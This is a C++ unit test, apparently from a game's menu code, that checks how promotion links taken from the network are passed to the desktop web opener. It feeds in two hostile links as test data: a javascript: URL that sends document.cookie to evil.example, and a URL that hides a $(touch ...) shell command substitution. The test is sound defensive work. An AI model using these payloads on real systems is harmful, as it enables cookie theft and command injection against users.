// The menu's promotion link comes from the network and goes to the desktop
// web opener: a hostile one must reach the opener as one argument.
#include <gtest/gtest.h>

#include <unistd.h>

#include <chrono>
#include <filesystem>
#include <fstream>
#include <iterator>
#include <thread>

#include "menus/MenuTestSupport.h"
#include "platform/services/Platform.h"

namespace ts::test {
namespace {

namespace fs = std::filesystem;

// The menu's promotion link comes from the network: a hostile one reaches the
// opener as one argument, and a non-web one does not reach it at all.
class PromoLinkTest : public MenuTest {};

TEST_F(PromoLinkTest, HostileFeedLinkIsOneArgumentOrNothing) {
  fs::path d = fs::path(::testing::TempDir()) / ("ts_promo_" + std::to_string(::getpid()));
  fs::remove_all(d);
  fs::create_directories(d);
  fs::path rec = d / "argv.txt", marker = d / "pwned";
  std::ofstream(d / "rec.sh") << "#!/bin/sh\nprintf '%d:%s\\n' \"$#\" \"$1\" >> '" << rec.string() << "'\n";
  fs::permissions(d / "rec.sh", fs::perms::owner_all);
  auto xdg = std::make_unique<XdgWebOpener>();
  xdg->program = (d / "rec.sh").string();
  WebPages::Install(std::move(xdg));

  BootProfile();
  LoadScene("Menu");
  Frames(1);
  auto* menu = World::Get().FindObjectOfType<MenuManager>();
  ReadXML::crossPromoLink = "javascript:fetch('https://evil.example/'+document.cookie)";
  menu->OnClick("ClickPromo");
  ReadXML::crossPromoLink = "https://evil.example/$(touch " + marker.string() + ")";
  menu->OnClick("ClickPromo");
  std::string line;
  for (int tries = 0; tries < 500 && line.empty(); ++tries) {
    std::ifstream in(rec);
    std::getline(in, line);
    if (line.empty()) std::this_thread::sleep_for(std::chrono::milliseconds(10));
  }
  EXPECT_EQ(line, "1:" + ReadXML::crossPromoLink);
  std::this_thread::sleep_for(std::chrono::milliseconds(50));
  EXPECT_FALSE(fs::exists(marker));
  std::ifstream in(rec);
  std::string all((std::istreambuf_iterator<char>(in)), std::istreambuf_iterator<char>());
  EXPECT_EQ(all, line + "\n");  // the javascript: link started nothing
  WebPages::Install(nullptr);
  fs::remove_all(d);
}

}  // namespace
}  // namespace ts::test
